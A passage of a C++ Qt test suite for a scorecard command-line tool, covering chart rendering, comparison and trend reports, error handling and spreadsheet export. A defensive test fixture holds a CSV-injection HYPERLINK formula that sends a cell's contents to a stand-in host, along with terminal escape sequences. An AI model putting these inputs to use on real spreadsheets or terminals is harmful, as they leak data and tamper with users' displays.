        QImage(path(QStringLiteral("both.png"))).convertToFormat(QImage::Format_RGB32);
    QCOMPARE(image.size(), QSize(500, 500));

    ScorecardDocument earlier;
    ScorecardDocument later;
    QVERIFY(openAsTheProgramDoes(path(QStringLiteral("e1.sc")), earlier));
    QVERIFY(openAsTheProgramDoes(path(QStringLiteral("e2.sc")), later));
    // The chart geometry computed in the test from each file, giving the four vertex points to
    // probe in the image.
    const RadarPolygon before = RadarChart::radarGeometry(earlier.categoryScores()).data;
    const RadarPolygon after = RadarChart::radarGeometry(later.categoryScores()).data;
    const QRgb blue = qRgb(0, 0, 255);
    const QRgb red = qRgb(255, 0, 0);
    // The earlier outline runs through its four vertices; the later polygon
    // is filled along each axis halfway out to its vertex, where no outline
    // crosses the axis.
    const QPoint centre(RadarChart::Centre, RadarChart::Centre);
    // The probes cover each of the four axes.
    for (int i = 0; i < 4; ++i) {
        const QPoint vertex = before[std::size_t(i)];
        QVERIFY2(image.pixel(vertex) == blue,
                 qPrintable(QStringLiteral("earlier vertex %1 at %2,%3 is %4")
                                .arg(i)
                                .arg(vertex.x())
                                .arg(vertex.y())
                                .arg(QColor(image.pixel(vertex)).name())));
        // Halfway from the centre to the later vertex lies inside its filled polygon, away from
        // any outline.
        const QPoint halfway = centre + (after[std::size_t(i)] - centre) / 2;
        QVERIFY2(image.pixel(halfway) == red,
                 qPrintable(QStringLiteral("later polygon %1 at %2,%3 is %4")
                                .arg(i)
                                .arg(halfway.x())
                                .arg(halfway.y())
                                .arg(QColor(image.pixel(halfway)).name())));
    }
    // The earlier institutional vertex (2.67) lies outside the later one (2.00).
    QVERIFY(before[3].y() > after[3].y() + 2);
    // The legend: a blue outlined mark for 2009/10, a red one for 2010/11.
    const std::array<QRect, 2> marks = RadarChart::legendSwatches();
    // The earlier swatch is an outline, blue at its corner and white inside; the later one is
    // filled red.
    QCOMPARE(image.pixel(marks[0].topLeft()), blue);
    QCOMPARE(image.pixel(marks[0].center()), qRgb(255, 255, 255));
    QCOMPARE(image.pixel(marks[1].center()), red);

    // A BMP of the same picture.
    QCOMPARE(run({"compare", "e1.sc", "e2.sc", "-o", "both.bmp"}).exitCode, 0);
    QCOMPARE(QImage(path(QStringLiteral("both.bmp"))).convertToFormat(QImage::Format_RGB32), image);
}

void TestCli::compareReport()
{
    if (QStandardPaths::findExecutable(QStringLiteral("pdftotext")).isEmpty())
        QSKIP("pdftotext is not installed");
    const Run result = run({"compare", "e1.sc", "e2.sc", "-o", "changes.pdf"});
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(result.exitCode, 0);
    const QString text = joinedText(pdfWordsOf(QStringLiteral("changes.pdf")));
    // The earlier side's line: 18 points, 6 of 25 items answered.
    QVERIFY2(text.contains(QStringLiteral("Earlier assessment: 2009/10: 18 of 100 points, 6 of "
                                          "25 items answered")),
             qPrintable(text));
    QVERIFY(text.contains(QStringLiteral("2009/10 2010/11"))); // the legend
    // Rows that went down carry the mark; the others do not.
    QVERIFY(text.contains(QStringLiteral("19 Regulations and Bylaws 4 4 2 \u25BC -2")));
    QVERIFY(text.contains(QStringLiteral("Institutional 4.00 2.67 2.00 \u25BC -0.67")));
    QVERIFY(text.contains(
        QStringLiteral("2 Pressurised Supply to all consumers 100% of time 4 3 4 +1")));
    QCOMPARE(text.count(QStringLiteral("\u25BC")), 2);
    // The total row shows maximum, both totals and the signed change.
    QVERIFY(text.contains(QStringLiteral("Total 100 18 25 +7")));
}

void TestCli::compareAndTrendFailures_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QByteArray>("errors");

    QTest::newRow("compare: different variants")
        << QStringList{"compare", "e1.sc", "s2.sc", "-o", "mixed.pdf"} << 1
        << QByteArray("quorval-cli compare: e1.sc is a BigMunicipality scorecard and s2.sc a "
                      "SmallMunicipality one; only scorecards of the same variant can be "
                      "compared\n");
    QTest::newRow("compare: refused file, as check reports it")
        << QStringList{"compare", "bad.sc", "e2.sc", "-o", "refused.png"} << 1
        << QByteArray("bad.sc: line 15: ''x'' is not a valid integer value\n");
    QTest::newRow("compare: both refused")
        << QStringList{"compare", "bad.sc", "missing.sc"} << 1
        << QByteArray("bad.sc: line 15: ''x'' is not a valid integer value\n"
                      "missing.sc: No such file or directory\n");
    QTest::newRow("compare: one file")
        << QStringList{"compare", "e1.sc"} << 2
        << QByteArray("quorval-cli compare: give two files: EARLIER and LATER\n"
                      "Try 'quorval-cli compare --help' for more information.\n");
    QTest::newRow("compare: output of no known kind")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "both.svg"} << 2
        << QByteArray("quorval-cli compare: the output must end in .png, .bmp, .pdf, .csv, "
                      ".json or .xlsx\nTry 'quorval-cli compare --help' for more information.\n");
    QTest::newRow("compare: output onto a pipe")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "pipe.png"} << 1
        << QByteArray("pipe.png: it is not a regular file\n");
    // No text is pinned for this row: standard error must simply be one line.
    QTest::newRow("compare: output in a missing folder")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "nowhere/both.pdf"} << 1 << QByteArray();
    QTest::newRow("trend: another provider")
        << QStringList{"trend", "e1.sc", "other.sc", "e3.sc", "-o", "mixed.png"} << 1
        << QByteArray("quorval-cli trend: the files are of more than one provider: "
                      "\"Exampleton\", \"Othertown\"\n");
    // s1.sc is of the same provider, but of the small variant.
    QTest::newRow("trend: both variants, no table")
        << QStringList{"trend", "e1.sc", "s1.sc", "e2.sc"} << 1
        << QByteArray("quorval-cli trend: the files are of more than one variant: "
                      "BigMunicipality: e1.sc, e2.sc; SmallMunicipality: s1.sc; only scorecards "
                      "of the same variant make a trend\n");
    // More than five files of one variant are cut to five names and "and 1 more".
    QTest::newRow("trend: both variants among many files, no chart")
        << QStringList{"trend", "s1.sc", "e1.sc", "e2.sc", "e3.sc",    "e1.sc",
                       "e2.sc", "e3.sc", "s2.sc", "-o",    "mixed.svg"}
        << 1
        << QByteArray("quorval-cli trend: the files are of more than one variant: "
                      "BigMunicipality: e1.sc, e2.sc, e3.sc, e1.sc, e2.sc and 1 more; "
                      "SmallMunicipality: s1.sc, s2.sc; only scorecards of the same variant "
                      "make a trend\n");
    QTest::newRow("trend: refused file, no table")
        << QStringList{"trend", "e1.sc", "bad.sc", "e2.sc"} << 1
        << QByteArray("bad.sc: line 15: ''x'' is not a valid integer value\n");
    QTest::newRow("trend: refused file, no chart")
        << QStringList{"trend", "e1.sc", "short.sc", "-o", "short.svg"} << 1
        << QByteArray("short.sc: line 202: '''' is not a valid integer value\n");
    QTest::newRow("trend: output of no known kind")
        << QStringList{"trend", "e1.sc", "-o", "trend.bmp"} << 2
        << QByteArray("quorval-cli trend: the output must end in .png, .svg, .pdf, .csv or "
                      ".xlsx\nTry 'quorval-cli trend --help' for more information.\n");
    QTest::newRow("trend: no file")
        << QStringList{"trend"} << 2
        << QByteArray("quorval-cli trend: no file given\n"
                      "Try 'quorval-cli trend --help' for more information.\n");
    QTest::newRow("trend: chart onto a pipe")
        << QStringList{"trend", "e1.sc", "-o", "pipe.png"} << 1
        << QByteArray("pipe.png: it is not a regular file\n");
}

void TestCli::compareAndTrendFailures()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(QByteArray, errors);

    // initTestCase makes only pipe.sc, pipe.bmp and pipe.pdf, so pipe.png is made here on first
    // use.
    const QString pipe = path(QStringLiteral("pipe.png"));
    if (!QFileInfo::exists(pipe))
        QCOMPARE(::mkfifo(QFile::encodeName(pipe).constData(), 0600), 0);
    const Run result = run(arguments);
    QCOMPARE(result.exitCode, exitCode);
    // An empty expectation means a single line on standard error, whatever it says.
    if (errors.isEmpty())
        QCOMPARE(result.err.count('\n'), 1);
    else
        QCOMPARE(result.err, errors);
    QCOMPARE(result.out, QByteArray());
    const qsizetype o = arguments.indexOf(QStringLiteral("-o"));
    // The pipe is left out, as it exists before the run.
    if (o > 0 && arguments.at(o + 1) != QLatin1String("pipe.png"))
        QVERIFY(!QFileInfo::exists(path(arguments.at(o + 1))));
    // After every row pipe.png is still not a regular file.
    QVERIFY(!QFileInfo(pipe).isFile());
}

void TestCli::trend()
{
    // Given out of order; the last year's name has blanks around it.
    const Run result = run({"trend", "e2.sc", "e3.sc", "e1.sc"});
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(result.exitCode, 0);
    // 18 and 25 as in compare; the 2011/12 file has every category at its full 4.00.
    QCOMPARE(result.out,
             QByteArray("year,total,financial,technical,institutional,social,answered\r\n"
                        "2009/10,18,0.50,0.29,2.67,0.40,6\r\n"
                        "2010/11,25,0.80,0.57,2.00,1.40,8\r\n"
                        "2011/12,100,4.00,4.00,4.00,4.00,25\r\n"));
}

void TestCli::trendCharts()
{
    QCOMPARE(run({"trend", "e2.sc", "e3.sc", "e1.sc", "-o", "trend.png"}).exitCode, 0);
    const QImage image = QImage(path(QStringLiteral("trend.png")));
    // TrendChart supplies the size; the picture must match it exactly.
    QCOMPARE(image.size(), QSize(TrendChart::Width, TrendChart::Height));
    // A mark of the total (black, drawn over the others) for each year, left
    // to right; a category's mark in its colour.
    const int totals[3] = {18, 25, 100};
    for (int i = 0; i < 3; ++i) {
        // pointX(i, 3) is the x of the i-th of three years, and valueY(0, total) the y of series 0
        // at that total. The total's mark lies over the others, so the pixel is black.
        const QPoint total(TrendChart::pointX(i, 3), TrendChart::valueY(0, totals[i]));
        QCOMPARE(QColor(image.pixel(total)), QColor(Qt::black));
    }
    // Series 4 at the second year, 2010/11, whose social score is 1.40.
    const QPoint social(TrendChart::pointX(1, 3), TrendChart::valueY(4, 1.4));
    QCOMPARE(QColor(image.pixel(social)), TrendChart::seriesColour(4));

    QCOMPARE(run({"trend", "e2.sc", "e1.sc", "-o", "trend.svg"}).exitCode, 0);
    QFile svg(path(QStringLiteral("trend.svg")));
    QVERIFY(svg.open(QIODevice::ReadOnly));
    const QByteArray bytes = svg.readAll();
    QVERIFY(bytes.startsWith("<?xml"));
    QVERIFY(bytes.contains("<svg"));
    // The SVG's title is the provider.
    QVERIFY(bytes.contains("<title>Exampleton</title>"));

    QCOMPARE(run({"trend", "e2.sc", "e1.sc", "-o", "trend.pdf"}).exitCode, 0);
    // The PDF is written before the skip; only reading its text needs pdftotext.
    if (QStandardPaths::findExecutable(QStringLiteral("pdftotext")).isEmpty())
        QSKIP("pdftotext is not installed");
    const QString text = joinedText(pdfWordsOf(QStringLiteral("trend.pdf")));
    for (const char *label : {"Exampleton", "2009/10", "2010/11", "Total", "Social"})
        QVERIFY2(text.contains(QLatin1String(label)), qPrintable(text));
}

void TestCli::providerTrimmed_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("output"); // a part of standard output

    // e3.sc names "  Exampleton ": every table names it as e1.sc does.
    QTest::newRow("summary CSV") << QStringList{"summary", "e3.sc"}
                                 << QByteArray("\r\ne3.sc,BigMunicipality,Exampleton,");
    QTest::newRow("summary JSON") << QStringList{"summary", "--format", "json", "e3.sc"}
                                  << QByteArray("\"provider\": \"Exampleton\",");
    // The expected text includes the pretty-printed JSON's line break and indentation.
    QTest::newRow("compare JSON") << QStringList{"compare", "--format", "json", "e1.sc", "e3.sc"}
                                  << QByteArray("\"file\": \"e3.sc\",\n        \"provider\": "
                                                "\"Exampleton\",");
}

// One municipality is one name in every table, so a GROUP BY over the
// provider column gives one group; the .sc file keeps its bytes.
void TestCli::providerTrimmed()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, output);

    const Run result = run(arguments);
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(result.exitCode, 0);
    QVERIFY2(result.out.contains(output), result.out.constData());
    // The untrimmed spelling appears nowhere in the output.
    QVERIFY(!result.out.contains("  Exampleton "));
}

void TestCli::textSafeInSpreadsheetAndTerminal_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("output"); // a part of standard output

    // Each text field starting with =, + or @ gets an apostrophe. The provider also holds commas
    // and quotes, so it is quoted with the apostrophe inside. The total 3 is a number and is left
    // alone.
    QTest::newRow("summary CSV: file, provider, details and year start with an apostrophe")
        << QStringList{"summary", "=1+1.sc"}
        << QByteArray("\r\n'=1+1.sc,BigMunicipality,\"'=HYPERLINK(\"\"http://evil.example/"
                      "?x=\"\"&A1,\"\"Click\"\")\",'+1+2,'@SUM(1+1),3,");
    QTest::newRow("trend CSV: the year")
        << QStringList{"trend", "=1+1.sc"} << QByteArray("\r\n'@SUM(1+1),3,0.30,");
    // e2 is the earlier side here, so item 2 goes from 4 to 3. The change -1 starts with a minus
    // but is a number, so it gets no apostrophe.
    QTest::newRow("compare CSV: numbers are never touched")
        << QStringList{"compare", "e2.sc", "e1.sc"}
        << QByteArray("\r\n2,Pressurised Supply to all consumers 100% of time,4,4,3,-1\r\n");
    // JSON keeps the text exactly, with no apostrophe.
    QTest::newRow("summary JSON: text as it is")
        << QStringList{"summary", "--format", "json", "=1+1.sc"}
        << QByteArray("\"details\": \"+1+2\",\n        \"file\": \"=1+1.sc\",");
    // The control characters and 0x9D come out as U+FFFD, bytes EF BF BD in UTF-8. The year
    // "-2010" is text, so it gets the apostrophe.
    QTest::newRow("summary CSV: control characters replaced, a year with a minus is text")
        << QStringList{"summary", "control.sc"}
        << QByteArray("\r\ncontrol.sc,BigMunicipality,Esc\xef\xbf\xbd[2Jgone,osc\xef\xbf\xbd"
                      "0;title\xef\xbf\xbd,'-2010,");
    QTest::newRow("summary JSON: control characters escaped")
        << QStringList{"summary", "--format", "json", "control.sc"}
        << QByteArray("\"details\": \"osc\\u009d0;title\\u0007\",");
    QTest::newRow("compare JSON: control characters escaped")
        << QStringList{"compare", "--format", "json", "control.sc", "e1.sc"}
        << QByteArray("\"provider\": \"Esc\\u001b[2Jgone\",");
}

// No spreadsheet runs what a scorecard holds, and no escape sequence from a
// scorecard reaches the terminal raw.
void TestCli::textSafeInSpreadsheetAndTerminal()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, output);

    const Run result = run(arguments);
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(result.exitCode, 0);
    QVERIFY2(result.out.contains(output), result.out.constData());
    // Whatever the row, the output holds no C0 control except tab, LF and CR, and no DEL.
    for (int c = 0; c < 0x20; ++c) {
        if (c != '\t' && c != '\n' && c != '\r')
            QVERIFY2(!result.out.contains(char(c)), qPrintable(QString::number(c)));
    }
    QVERIFY(!result.out.contains('\x7f'));
    // No C1 control either, in its two-byte UTF-8 form C2 80 to C2 9F.
    for (int c = 0x80; c < 0xA0; ++c)
        QVERIFY2(!result.out.contains(QByteArray("\xc2") + char(c)),
                 qPrintable(QString::number(c)));
}

void TestCli::byteOrderMark_data()
{
    QTest::addColumn<QStringList>("arguments"); // without --bom
    QTest::addColumn<QString>("output");        // the file written, or empty

    QTest::newRow("summary") << QStringList{"summary", "good.sc", "small.sc"} << QString();
    // An empty list still gives the header, and with --bom the mark before it.
    QTest::newRow("summary of an empty list, header alone")
        << QStringList{"summary", "--files-from", "/dev/null"} << QString();
    QTest::newRow("summary to a file")
        << QStringList{"summary", "good.sc", "-o", "bom-summary.csv"} << "bom-summary.csv";
    QTest::newRow("compare") << QStringList{"compare", "e1.sc", "e2.sc"} << QString();
    QTest::newRow("compare to a file")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "bom-compare.csv"} << "bom-compare.csv";
    QTest::newRow("trend") << QStringList{"trend", "e1.sc", "e2.sc"} << QString();
    QTest::newRow("trend to a file")
        << QStringList{"trend", "e1.sc", "e2.sc", "-o", "bom-trend.csv"} << "bom-trend.csv";
}

// --bom puts the byte-order mark before the same CSV, wherever it goes.
void TestCli::byteOrderMark()
{
    QFETCH(QStringList, arguments);
    QFETCH(QString, output);

    const Run plain = run(arguments);
    // A table written to a file is read from it; otherwise standard output is.
    const QByteArray plainBytes = output.isEmpty() ? plain.out : contents(output);
    QCOMPARE(plain.exitCode, 0);
    QVERIFY(!plainBytes.startsWith("\xef\xbb\xbf"));
    // The same run with --bom. The file is overwritten, since it holds an earlier table, not a
    // scorecard.
    const Run marked = run(arguments + QStringList{"--bom"});
    QCOMPARE(marked.err, QByteArray());
    QCOMPARE(marked.exitCode, 0);
    // EF BB BF is the UTF-8 byte-order mark; what follows must equal the unmarked output byte for
    // byte.
    QCOMPARE(output.isEmpty() ? marked.out : contents(output), "\xef\xbb\xbf" + plainBytes);
}

void TestCli::tableOutputUsage_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("firstError");

    // An output's ending picks its format, so options contradicting the ending are refused before
    // anything is read.
    QTest::newRow("summary: an output of no table kind")
        << QStringList{"summary", "good.sc", "-o", "usage-summary.png"}
        << QByteArray("quorval-cli summary: the output must end in .csv, .json or .xlsx");
    QTest::newRow("summary: --format against the output's ending")
        << QStringList{"summary", "--format", "json", "good.sc", "-o", "usage-summary.csv"}
        << QByteArray("quorval-cli summary: --format json does not go with the output "
                      "usage-summary.csv; its ending chooses the format");
    QTest::newRow("summary: --format with a workbook")
        << QStringList{"summary", "--format", "csv", "good.sc", "-o", "usage-summary.xlsx"}
        << QByteArray("quorval-cli summary: --format csv does not go with the output "
                      "usage-summary.xlsx; its ending chooses the format");
    QTest::newRow("summary: statistics into JSON by its ending")
        << QStringList{"summary", "--stats", "good.sc", "-o", "usage-summary.json"}
        << QByteArray("quorval-cli summary: --stats goes with CSV and workbooks, not JSON");
    QTest::newRow("summary: --bom with JSON")
        << QStringList{"summary", "--bom", "--format", "json", "good.sc"}
        << QByteArray("quorval-cli summary: --bom goes with CSV output only");
    QTest::newRow("summary: --bom with a workbook")
        << QStringList{"summary", "--bom", "good.sc", "-o", "usage-summary.xlsx"}
        << QByteArray("quorval-cli summary: --bom goes with CSV output only");
    QTest::newRow("compare: --format with a picture")
        << QStringList{"compare", "--format", "csv", "e1.sc", "e2.sc", "-o", "usage-compare.png"}
        << QByteArray("quorval-cli compare: --format goes with a table, not with the output "
                      "usage-compare.png");
    QTest::newRow("compare: --bom with a report")
        << QStringList{"compare", "--bom", "e1.sc", "e2.sc", "-o", "usage-compare.pdf"}
        << QByteArray("quorval-cli compare: --bom goes with CSV output only");
    QTest::newRow("trend: --bom with a chart")
        << QStringList{"trend", "--bom", "e1.sc", "-o", "usage-bom-chart.svg"}
        << QByteArray("quorval-cli trend: --bom goes with CSV output only");
    QTest::newRow("trend: --bom with a workbook")
        << QStringList{"trend", "--bom", "e1.sc", "-o", "usage-trend.xlsx"}
        << QByteArray("quorval-cli trend: --bom goes with CSV output only");
}

// Options that contradict each other, or an output, are wrong usage: nothing
// is read or written.
void TestCli::tableOutputUsage()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, firstError);

    const Run result = run(arguments);
    // Only the first line of standard error is compared; the hint line follows it.
    QCOMPARE(result.err.split('\n').first(), firstError);
    QCOMPARE(result.exitCode, 2);
    QCOMPARE(result.out, QByteArray());
    // Where an output is named, it must not have been made.
    const qsizetype o = arguments.indexOf(QStringLiteral("-o"));
    if (o > 0)
        QVERIFY(!QFileInfo::exists(path(arguments.at(o + 1))));
}

void TestCli::tableToFile_data()
{
    QTest::addColumn<QStringList>("arguments"); // without -o
    QTest::addColumn<QString>("output");
    QTest::addColumn<int>("exitCode");

    // The table printed without -o is the reference for the file written with it.
    QTest::newRow("summary CSV with statistics")
        << QStringList{"summary", "--stats", "good.sc", "small.sc"} << "to-file.csv" << 0;
    QTest::newRow("summary JSON") << QStringList{"summary", "--format", "json", "good.sc",
                                                 "small.sc"}
                                  << "to-file.json" << 0;
    QTest::newRow("summary: a refused file is skipped, as on standard output")
        << QStringList{"summary", "good.sc", "bad.sc", "e1.sc"} << "skipped.csv" << 1;
    QTest::newRow("compare JSON") << QStringList{"compare", "e1.sc", "e2.sc", "--format", "json"}
                                  << "to-file.json" << 0;
    QTest::newRow("trend CSV") << QStringList{"trend", "e2.sc", "e1.sc"} << "to-file.csv" << 0;
}

// A table written with -o holds what standard output gets without it.
void TestCli::tableToFile()
{
    QFETCH(QStringList, arguments);
    QFETCH(QString, output);
    QFETCH(int, exitCode);

    const Run printed = run(arguments);
    // Removing "--format" and "json" drops "--format json" and lets the ".json" ending choose
    // JSON. CSV rows contain neither word and stay as they are.
    QStringList toFile = arguments;
    // The output's ending chooses the format.
    toFile.removeAll(QStringLiteral("--format"));
    toFile.removeAll(QStringLiteral("json"));
    const Run written = run(toFile + QStringList{"-o", output});
    QCOMPARE(written.exitCode, exitCode);
    // The file run must give the same errors and status as the printed run, with nothing on
    // standard output.
    QCOMPARE(written.err, printed.err);
    QCOMPARE(written.out, QByteArray());
    QCOMPARE(contents(output), printed.out);
}

QString TestCli::openpyxlPython() const
{
    // The Python first on the path may be one without the system's packages.
    for (const QString &python : {QStandardPaths::findExecutable(QStringLiteral("python3")),
                                  QStringLiteral("/usr/bin/python3")}) {
        // The PATH's python3 is tried first, then /usr/bin/python3; an empty or missing path is
        // passed over.
        if (python.isEmpty() || !QFileInfo::exists(python))
            continue;
        QProcess process;
        process.start(python, {QStringLiteral("-c"), QStringLiteral("import openpyxl")});
        // A normal exit with status 0 means the import worked, so that interpreter is returned.
        if (process.waitForFinished(60000) && process.exitStatus() == QProcess::NormalExit &&
            process.exitCode() == 0)
            return python;
    }
    return QString();
}

namespace {

// The workbook as openpyxl reads it, as JSON: its properties and, for each
// sheet, its name, frozen panes, filter range, column widths and every cell
// with its value, number format, fill, font colour and weight.
const char WorkbookReader[] = R"(
import json, sys
import openpyxl

def rgb(colour):
    value = getattr(colour, "rgb", None) if colour is not None else None
    return value if isinstance(value, str) else None

book = openpyxl.load_workbook(sys.argv[1])
sheets = []
for sheet in book.worksheets:
    rows = []
    for row in sheet.iter_rows():
        rows.append([{
            "value": cell.value,
            "format": cell.number_format,
            "fill": rgb(cell.fill.fgColor) if cell.fill.fill_type == "solid" else None,
            "font": rgb(cell.font.color),
            "bold": bool(cell.font.b),
        } for cell in row])
    sheets.append({
        "name": sheet.title,
        "freeze": sheet.freeze_panes,
        "filter": sheet.auto_filter.ref,
        "widths": {key: dimension.width for key, dimension in sheet.column_dimensions.items()},
        "rows": rows,
    })
json.dump({"title": book.properties.title, "subject": book.properties.subject,
           "sheets": sheets}, sys.stdout)
)";

// The fields of RFC 4180 CSV, UTF-8.
QList<QStringList> csvRecords(const QByteArray &bytes)
{
    // The bytes are decoded as UTF-8 first, so fields are compared as text.
    const QString text = QString::fromUtf8(bytes);
    QList<QStringList> records;
    QStringList fields;
    QString field;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text.at(i);
        if (quoted) {
            // Inside quotes a doubled quote is one literal quote, and a single quote ends the
            // quoting. Commas and line ends inside quotes stay in the field.
            if (c == u'"' && i + 1 < text.size() && text.at(i + 1) == u'"') {
                field += c;
                ++i;
            } else if (c == u'"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == u'"') {
            quoted = true;
        } else if (c == u',') {
            fields.append(field);
            field.clear();
        } else if (c == u'\r' && i + 1 < text.size() && text.at(i + 1) == u'\n') {
            fields.append(field);
            records.append(fields);
            fields.clear();
            field.clear();
            ++i;
        } else {
            field += c;
        }
    }
    return records;
}

// A workbook cell as the CSV writes it: a number in the decimals and sign of
// its number format, text with the apostrophe CSV puts before a formula.
QString asCsvField(const QJsonObject &cell)
{
    // An empty cell compares as an empty field, as unanswered items show in the CSV.
    const QJsonValue value = cell.value(QLatin1String("value"));
    if (value.isNull())
        return QString();
    if (value.isString()) {
        const QString text = value.toString();
        // Text starting with one of these six characters is compared with an apostrophe before it,
        // the form the CSV writes.
        const bool formula = !text.isEmpty() && QStringLiteral("=+-@\t\r").contains(text.front());
        return formula ? QLatin1Char('\'') + text : text;
    }
    const double number = value.toDouble();
    const QString format = cell.value(QLatin1String("format")).toString();
    // Worked: in a format starting with "+" and holding "0.00", 0.3 gives "+0.30". In a "+" format
    // without it, 1 gives "+1", -2 gives "-2" and 0 gives "0". A format with "0.00" and no sign
    // turns 2.6667 into "2.67".
    const bool signedFormat = format.startsWith(QLatin1Char('+'));
    const bool hundredths = format.contains(QLatin1String("0.00"));
    // A fraction in a whole-number format returns a sentence naming the number and format. It
    // matches no CSV field, so the failure message shows it.
    if (!hundredths && number != std::floor(number))
        return QStringLiteral("%1 without decimals in %2").arg(number).arg(format);
    const QString text =
        hundredths ? QString::number(number, 'f', 2) : QString::number(qint64(number));
    return signedFormat && number > 0 ? QLatin1Char('+') + text : text;
}

// The fill and the font colour of a points cell, as openpyxl names them.
std::pair<QString, QString> pointsLook(int points)
{
    // Points 0 to 3 each have their own fill and font colour, as ARGB strings in openpyxl's form.
    // Any other value, 4 and 5 included, takes the default pair.
    switch (points) {
    case 0:
        return {QStringLiteral("FFE7371A"), QStringLiteral("FFFFFFFF")};
    case 1:
        return {QStringLiteral("FFFF6D06"), QStringLiteral("FFFFFFFF")};
    case 2:
        return {QStringLiteral("FFFFE812"), QStringLiteral("FF000000")};
    case 3:
        return {QStringLiteral("FFFFFF99"), QStringLiteral("FF000000")};
    default:
        return {QStringLiteral("FFFFFFFF"), QStringLiteral("FF000000")};
    }
}

// Spreadsheet column letters. Worked for column 35: c = 36, (36 - 1) % 26 = 9 gives "J". Then c =
// 35 / 26 = 1 and 0 % 26 gives "A", then c = 0, so "AJ".
QString columnLetters(int column) // from 0
{
    QString letters;
    for (int c = column + 1; c > 0; c = (c - 1) / 26)
        letters.prepend(QChar(u'A' + (c - 1) % 26));
    return letters;
}

} // namespace

void TestCli::workbooks_data()
{
    QTest::addColumn<QStringList>("arguments"); // the CSV to standard output
    QTest::addColumn<QStringList>("sheets");
    QTest::addColumn<QString>("title");
    QTest::addColumn<QString>("subject");

    // Six files of both variants: one sheet for each variant's records and one for the statistics,
    // in that order.
    QTest::newRow("summary of both variants: a sheet each, statistics on their own")
        << QStringList{"summary", "--stats", "good.sc", "small.sc",
                       "e1.sc",   "=1+1.sc", "s1.sc",   "e3.sc"}
        << QStringList{"BigMunicipality", "SmallMunicipality", "Statistics"} << "Scorecard summary"
        << "Points, total and category scores of 6 scorecard files";
    QTest::newRow("summary of one variant")
        << QStringList{"summary", "e1.sc", "e2.sc", "stale.sc"} << QStringList{"BigMunicipality"}
        << "Scorecard summary"
        << "Points, total and category scores of 3 scorecard files";
    // With no record, the workbook still has one sheet, "Summary", holding the header alone.
    QTest::newRow("summary of an empty list: the header")
        << QStringList{"summary", "--files-from", "/dev/null"} << QStringList{"Summary"}
        << "Scorecard summary"
        << "Points, total and category scores of 0 scorecard files";
    QTest::newRow("compare: signed changes, empty points of unanswered items")
        << QStringList{"compare", "e1.sc", "e2.sc"} << QStringList{"Comparison"}
        << "Scorecard comparison: Exampleton"
        << "Assessments 2009/10 and 2010/11, item by item";
    QTest::newRow("trend") << QStringList{"trend", "e3.sc", "e2.sc", "e1.sc"}
                           << QStringList{"Trend"} << "Scorecard trend: Exampleton"
                           << "Total and category scores of 3 scorecard files by assessment "
                              "year";
}

// The workbook read back by openpyxl holds every cell of the CSV, numbers as
// numbers in the decimals shown, text as text, in the layout a reader needs.
void TestCli::workbooks()
{
    QFETCH(QStringList, arguments);
    QFETCH(QStringList, sheets);
    QFETCH(QString, title);
    QFETCH(QString, subject);

    const QString python = openpyxlPython();
    if (python.isEmpty())
        QSKIP("python3 with openpyxl is not installed");
    const Run csv = run(arguments);
    QCOMPARE(csv.exitCode, 0);
    // Named after the row's data tag, so each row has a workbook of its own. It is removed first
    // so an older file cannot pass for a new one.
    const QString book = QStringLiteral("%1.xlsx").arg(QLatin1String(QTest::currentDataTag()));
    QFile::remove(path(book));
    const Run written = run(arguments + QStringList{"-o", book});
    QCOMPARE(written.err, QByteArray());
    QCOMPARE(written.exitCode, 0);
    // The reader script is written into the folder and run there on the workbook's relative name.
    write(QStringLiteral("read-workbook.py"), WorkbookReader);
    const Run read = runProgram(python, {QStringLiteral("read-workbook.py"), book}, QByteArray());
    QVERIFY2(read.exitCode == 0, read.err.constData());
    const QJsonObject workbook = QJsonDocument::fromJson(read.out).object();
    QCOMPARE(workbook.value("title").toString(), title);
    QCOMPARE(workbook.value("subject").toString(), subject);

    // The CSV's rows by the sheet that should hold them: a summary's records
    // on the sheet of their variant, its statistics on a sheet of their own.
    QList<QStringList> records = csvRecords(csv.out);
    const QStringList header = records.takeFirst();
    const bool summary = arguments.first() == QLatin1String("summary");
    const QStringList statistics{"count", "min", "median", "max"};
    QMap<QString, QList<QStringList>> expected;
    // A statistics line has count, min, median or max first and an empty provider, which tells it
    // from a file of that name. A summary record goes to the sheet of its variant; compare and
    // trend have one sheet.
    for (const QStringList &record : records) {
        QString sheet = sheets.first();
        if (summary && statistics.contains(record.first()) && record.at(2).isEmpty())
            sheet = QStringLiteral("Statistics");
        else if (summary)
            sheet = record.at(1);
        expected[sheet].append(record);
    }

    const QJsonArray read_sheets = workbook.value("sheets").toArray();
    QStringList names;
    for (const QJsonValue &sheet : read_sheets)
        names.append(sheet.toObject().value("name").toString());
    // The sheet names in the order the workbook holds them.
    QCOMPARE(names, sheets);
    for (const QJsonValue &value : read_sheets) {
        const QJsonObject sheet = value.toObject();
        const QString name = sheet.value("name").toString();
        const QJsonArray rows = sheet.value("rows").toArray();
        const QList<QStringList> wanted = expected.value(name);
        // A header row plus the expected rows, nothing else.
        QCOMPARE(rows.size(), 1 + wanted.size());
        // Frozen at A2, the header row stays in view while scrolling.
        QCOMPARE(sheet.value("freeze").toString(), QStringLiteral("A2"));
        // The filter spans from A1 to the last column and the last row.
        QCOMPARE(
            sheet.value("filter").toString(),
            QStringLiteral("A1:%1%2").arg(columnLetters(int(header.size()) - 1)).arg(rows.size()));
